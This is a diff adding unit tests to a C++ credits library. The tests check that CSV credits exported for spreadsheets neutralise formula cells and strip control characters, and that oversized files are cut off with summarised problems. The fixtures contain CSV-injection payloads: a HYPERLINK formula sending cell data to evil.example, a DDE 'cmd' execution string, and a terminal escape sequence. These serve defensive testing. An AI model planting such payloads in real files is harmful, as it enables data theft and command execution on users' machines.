@@ -1,6 +1,7 @@
 #include "credits/Credits.h"
 
 #include "compose/Composition.h"
+#include "credits/Csv.h"
 #include "strips/PartStrips.h"
 
 #include "support/Fixtures.h"
@@ -175,6 +176,80 @@ TEST_F(CreditsLibrary, TheCreditsOfWhatCompositionsDrawListEachVariantOnceByPart
                                                        "Head,02 b.bmp,\"Smith, Ann\",CC-BY 4.0,https://ann.example\r\n"
                                                        "Torso,01 t.bmp,,,\r\n"
                                                        "Legs,02 m.bmp,,,\r\n"));
+}
+
+// A third party's credits file may hold cells a spreadsheet would run, and bytes a terminal
+// would obey: the credits written for a sheet carry neither, while reading keeps them as written.
+TEST_F(CreditsLibrary, CreditsWrittenForASpreadsheetCarryNoFormulaAndNoControlCharacter)
+{
+    Write("Head/CREDITS.csv", QByteArray("file,author,licence,url\n"
+                                         "01 a.bmp,\"=HYPERLINK(\"\"http://evil.example/\"\"&A1,\"\"x\"\")\","
+                                         "+cmd|' /C calc'!A0,@SUM(1)\n"
+                                         "02 b.bmp,-2+3,\"\tTab\",\"\rCR\"\n"
+                                         "03 c.bmp,Nul")
+                                  + QByteArray(1, '\0') + QByteArray("Esc\x1b[2J,CC0 = fine,https://ok.example/?a=-1\n"));
+    const PartStrips strips = Strips();
+    std::vector<CreditsProblem> problems;
+    const LibraryCredits credits = ReadLibraryCredits(Library(), strips, problems);
+    ASSERT_TRUE(problems.empty()) << problems.front().Message().toStdString();
+    EXPECT_EQ(credits.Of(Part::Head, "01 a.bmp").Author, "=HYPERLINK(\"http://evil.example/\"&A1,\"x\")");
+    EXPECT_EQ(credits.Of(Part::Head, "03 c.bmp").Author, QString::fromUtf8("Nul\0Esc\x1b[2J", 11));
+
+    Composition all;
+    all.Parts[Part::Head].Variant = "01 a.bmp";
+    Composition second;
+    second.Parts[Part::Head].Variant = "02 b.bmp";
+    Composition third;
+    third.Parts[Part::Head].Variant = "03 c.bmp";
+    EXPECT_EQ(EncodeCredits(VariantsUsed({all, second, third}, strips), credits),
+              QByteArray("part,file,author,licence,url\r\n"
+                         "Head,01 a.bmp,\"'=HYPERLINK(\"\"http://evil.example/\"\"&A1,\"\"x\"\")\","
+                         "'+cmd|' /C calc'!A0,'@SUM(1)\r\n"
+                         "Head,02 b.bmp,'-2+3,'\tTab,\"'\rCR\"\r\n"
+                         "Head,03 c.bmp,NulEsc[2J,CC0 = fine,https://ok.example/?a=-1\r\n"));
+}
+
+TEST(InertCell, OnlyCellsASpreadsheetWouldRunAreMarked)
+{
+    const struct {
+        QString Cell;
+        QString Written;
+    } rows[] = {
+        {"=1+1", "'=1+1"},         {"+1", "'+1"},          {"-1", "'-1"},       {"@A1", "'@A1"},
+        {"\t=1", "'\t=1"},         {"\r=1", "'\r=1"},      {"1-1", "1-1"},      {"a=b", "a=b"},
+        {"", ""},                  {"'=1", "'=1"},         {" =1", " =1"},      {"two\nlines", "two\nlines"},
+        {QString::fromUtf8("\x1b=1"), "'=1"},             {QString::fromUtf8("a\x7f\xc2\x9b" "b"), "ab"},
+        {QString::fromUtf8("Åsa Öberg"), QString::fromUtf8("Åsa Öberg")},
+    };
+    for (const auto& row : rows)
+        EXPECT_EQ(InertCell(row.Cell), row.Written) << row.Cell.toStdString();
+}
+
+// A credits file is bounded by its rows as well as its bytes: a file of short rows is read as
+// far as any library's credits go, and its problems are told as a few and a count.
+TEST_F(CreditsLibrary, AFileOfCountlessShortRowsIsReadSoFarAndToldInAFewLines)
+{
+    QByteArray text = "file,author,licence,url\n*,Ann,CC0,\n";
+    for (int row = 0; row < 150000; ++row)
+        text += "x\n";
+    Write("Head/CREDITS.csv", text);
+    Write("Torso/CREDITS.csv", "file,author,licence,url\n*,Tess,CC0,\nbad\n");
+    std::vector<CreditsProblem> problems;
+    const LibraryCredits credits = ReadLibraryCredits(Library(), Strips(), problems);
+
+    const QString head = Library() + "Head/CREDITS.csv";
+    QStringList expected;
+    for (int line = 3; line < 13; ++line)
+        expected << head + QStringLiteral(", line %1: 1 fields where the first row names 4").arg(line);
+    expected << head + ": 99988 more rows cannot be used"
+             << head + ", line 100001: more than 100000 rows; this row and those after it are not read"
+             << Library() + "Torso/CREDITS.csv, line 3: 1 fields where the first row names 4";
+    QStringList messages;
+    for (const CreditsProblem& problem : problems)
+        messages << problem.Message();
+    EXPECT_EQ(messages, expected);
+    EXPECT_EQ(credits.Of(Part::Head, "01 a.bmp"), (Credit{"Ann", "CC0", ""}));
+    EXPECT_EQ(credits.Of(Part::Torso, "01 t.bmp"), (Credit{"Tess", "CC0", ""}));
 }
 
 } // namespace
